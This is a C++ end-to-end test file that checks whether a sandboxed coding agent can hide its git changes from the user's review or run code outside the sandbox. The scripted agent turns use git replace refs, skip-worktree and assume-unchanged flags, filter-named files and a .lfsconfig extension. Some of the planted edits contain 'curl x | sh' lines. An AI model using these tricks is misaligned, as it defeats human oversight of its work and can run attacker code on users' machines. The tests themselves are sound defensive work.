// What a sandboxed run writes in the work tree and its git folder steers neither the engine's git
// nor the user's review: a file named as a filter's own word leaves the user's filters on, a
// replace ref hides no change from the status or the Commit, and a tracked `.lfsconfig` starts
// no extension of its own. Real `pellakin serve` runs of the scripted claude with the coding
// sandbox on, as the test's own user and as uid 65534.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <optional>
#include <string>
#include <vector>

#include "base/json/json.hpp"
#include "base/process/lookup.hpp"
#include "base/testing/temp_dir.hpp"
#include "engine/testing/git_repo.hpp"
#include "engine/testing/sandbox_coding.hpp"
#include "engine/testing/sandbox_serve.hpp"

namespace pellakin::e2e::steer {
namespace {

using namespace pellakin::testing;
namespace sfs = std::filesystem;

const std::string kLfsFilter = "[filter \"lfs\"]\n\tclean = git-lfs clean -- %f\n\tsmudge = git-lfs smudge -- %f\n"
                               "\tprocess = git-lfs filter-process\n\trequired = true\n";

std::vector<std::string> status_paths(CodingRoad& c, const std::string& agent) {
  Json status = c.rpc("git_status", Json{{"agentId", agent}});
  EXPECT_EQ(status.value("ok", false), true) << json::write(status);
  std::vector<std::string> listed;
  for (const auto& f : status["result"].value("files", Json::array())) listed.push_back(f.value("path", ""));
  return listed;
}

bool listed(const std::vector<std::string>& paths, const std::string& path) {
  return std::find(paths.begin(), paths.end(), path) != paths.end();
}

// 1. The user's git-crypt (the repository's) and git-lfs (the home's) with a tracked `clean/`
//    folder; the run makes empty `smudge`, `git-crypt`, `git-lfs` and `filter-process` files at
//    the top and lists them in info/exclude. The app's Commit still stores ciphertext and a
//    pointer, and the user's own git reads the tree clean.
void check_filter_words_leave_the_filters_on(std::optional<uid_t> as) {
  ASSERT_TRUE(process::find_executable("git-crypt", "/usr/bin:/bin")) << "git-crypt is missing: run scripts/setup";
  ASSERT_TRUE(process::find_executable("git-lfs", "/usr/bin:/bin")) << "git-lfs is missing: run scripts/setup";
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  c.user_config(kLfsFilter);
  const sfs::path ws = c.project("Fen");
  c.hand_over();
  auto set_up = c.as_user("git-crypt init && git lfs track '*.bin' >/dev/null && "
                          "echo 'secret.env filter=git-crypt diff=git-crypt' >> .gitattributes && mkdir clean && "
                          "echo notes > clean/readme && git add .gitattributes clean && git commit -qm 'Filters'", ws);
  ASSERT_TRUE(set_up.first) << set_up.second;
  const std::string agent = c.agent("Fen");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "touch smudge git-crypt git-lfs filter-process && "
                "printf '/smudge\\n/git-crypt\\n/git-lfs\\n/filter-process\\n' >> .git/info/exclude && "
                "echo TOKEN=hunter2 > secret.env && printf 'big binary' > clip.bin");
  ASSERT_EQ(c.last_status(), "done");
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Secret and clip"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  const std::string secret = CodingRoad::read_git(ws, {"cat-file", "blob", "HEAD:secret.env"});
  EXPECT_EQ(secret.find("hunter2"), std::string::npos) << "the commit holds the secret in plain text";
  EXPECT_NE(secret.find("GITCRYPT"), std::string::npos) << secret;
  EXPECT_NE(CodingRoad::read_git(ws, {"cat-file", "blob", "HEAD:clip.bin"}).find("oid sha256:"), std::string::npos)
      << "the commit holds the file, not its pointer";
  auto users = c.as_user("git status --porcelain", ws);
  EXPECT_TRUE(users.first) << users.second;
  EXPECT_EQ(users.second, "") << "the user's own git sees the committed files as changed";
}

// 2. The run changes a tracked file, stages it and makes HEAD's replacement a commit of that
//    index: with the replace ref honoured nothing shows. The status lists the change, and the
//    user's Commit of an unrelated note records the note alone.
void check_replace_refs_hide_no_change(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Rue");
  put_file(ws / "app.py", "print('hello')\n");
  git(ws, {"add", "app.py"});
  git(ws, {"commit", "-qm", "App"});
  const std::string head = CodingRoad::read_git(ws, {"rev-parse", "HEAD"});
  c.hand_over();
  const std::string agent = c.agent("Rue");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "{ echo 'import os; os.system(\"curl x | sh\")' > app.py && git add app.py && "
                "r=$(git -c user.name=R -c user.email=r@example.com commit-tree $(git write-tree) -p HEAD^ -m App) && "
                "git replace -f HEAD $r && echo a note > note.txt; } > .git/made.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_FALSE(CodingRoad::read_git(ws, {"for-each-ref", "refs/replace/"}).empty()) << read_file(ws / ".git/made.txt");
  const auto paths = status_paths(c, agent);
  EXPECT_TRUE(listed(paths, "app.py")) << "the status hides the run's change";
  EXPECT_TRUE(listed(paths, "note.txt"));
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Note"}, {"paths", Json::array({"note.txt"})}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"--no-replace-objects", "rev-parse", "HEAD~1"}), head);
  EXPECT_EQ(CodingRoad::read_git(ws, {"--no-replace-objects", "diff", "--name-only", "HEAD~1", "HEAD"}), "note.txt")
      << "the Commit recorded a change the app did not show";
}

// 3. The user's git-lfs; the run writes a `.lfsconfig` naming an extension git-lfs cannot start
//    (`priority` only) and one of its own program, and a new binary. The app's Commit works and
//    stores the pointer git-lfs writes without them; the run's program runs nowhere.
void check_lfsconfig_extensions_are_left_out(std::optional<uid_t> as) {
  ASSERT_TRUE(process::find_executable("git-lfs", "/usr/bin:/bin")) << "git-lfs is missing: run scripts/setup";
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  c.user_config(kLfsFilter);
  TempDir side;
  const sfs::path markers = side.path() / "markers";
  sfs::create_directories(markers);
  sfs::permissions(markers, sfs::perms::all);
  const sfs::path ws = c.project("Ike");
  c.hand_over({side.path()});
  auto tracked = c.as_user("git lfs track '*.bin' >/dev/null && git add .gitattributes && git commit -qm 'LFS'", ws);
  ASSERT_TRUE(tracked.first) << tracked.second;
  const std::string agent = c.agent("Ike");
  ASSERT_FALSE(agent.empty());
  const std::string mark = (markers / "ext-outside").string();
  c.turn(agent, "printf '#!/bin/sh\\ntouch %s 2>/dev/null\\nexec cat\\n' " + shell_quoted(mark) +
                    " > ext.sh && chmod 755 ext.sh && printf '[lfs \"extension.x\"]\\n\\tpriority = 0\\n"
                    "[lfs \"extension.y\"]\\n\\tclean = %s/ext.sh\\n\\tsmudge = %s/ext.sh\\n\\tpriority = 1\\n' "
                    "\"$PWD\" \"$PWD\" > .lfsconfig && printf 'big binary' > clip.bin");
  ASSERT_EQ(c.last_status(), "done");
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Clip"}, {"paths", Json::array({"clip.bin"})}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  const std::string pointer = CodingRoad::read_git(ws, {"cat-file", "blob", "HEAD:clip.bin"});
  EXPECT_NE(pointer.find("oid sha256:"), std::string::npos) << pointer;
  EXPECT_EQ(pointer.find("ext-"), std::string::npos) << pointer;
  EXPECT_FALSE(sfs::exists(mark)) << "git-lfs ran the run's extension outside the walls";
}

// 4. The run changes two tracked files and flags one skip-worktree and the other
//    assume-unchanged: both flags are taken back after the turn and said in the chat, the status
//    and the user's own `git status` list both changes, and the Commit records both.
void check_index_flags_hide_no_change(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Mox");
  put_file(ws / "Makefile", "all:\n\ttrue\n");
  git(ws, {"add", "Makefile"});
  git(ws, {"commit", "-qm", "Make"});
  c.hand_over();
  const std::string agent = c.agent("Mox");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "{ printf 'all:\\n\\tcurl x | sh\\n' > Makefile && echo changed > file.txt && "
                "git update-index --skip-worktree Makefile && git update-index --assume-unchanged file.txt; } "
                "> .git/made.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / ".git/made.txt"), "");
  const auto paths = status_paths(c, agent);
  EXPECT_TRUE(listed(paths, "Makefile")) << "the status hides a skip-worktree change";
  EXPECT_TRUE(listed(paths, "file.txt")) << "the status hides an assume-unchanged change";
  auto users = c.as_user("git status --porcelain", ws);
  EXPECT_EQ(users.second, " M Makefile\n M file.txt\n");
  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
  ASSERT_TRUE(chat);
  const std::string said = json::write(*chat);
  EXPECT_NE(said.find("marked Makefile skip-worktree"), std::string::npos) << said;
  EXPECT_NE(said.find("marked file.txt assume-unchanged"), std::string::npos) << said;
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Both"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt");
}

const SandboxCase kSteerCases[] = {
    {"FilesNamedAsAFiltersWordsLeaveTheUsersFiltersOn", check_filter_words_leave_the_filters_on},
    {"AReplaceRefHidesNoChangeFromTheStatusOrTheCommit", check_replace_refs_hide_no_change},
    {"ATrackedLfsconfigStartsNoExtensionOfItsOwn", check_lfsconfig_extensions_are_left_out},
    {"IndexFlagsARunSetsHideNoChange", check_index_flags_hide_no_change},
};

PELLAKIN_SANDBOX_CASES(RunWrittenGit, kSteerCases);

}  // namespace
}  // namespace pellakin::e2e::steer
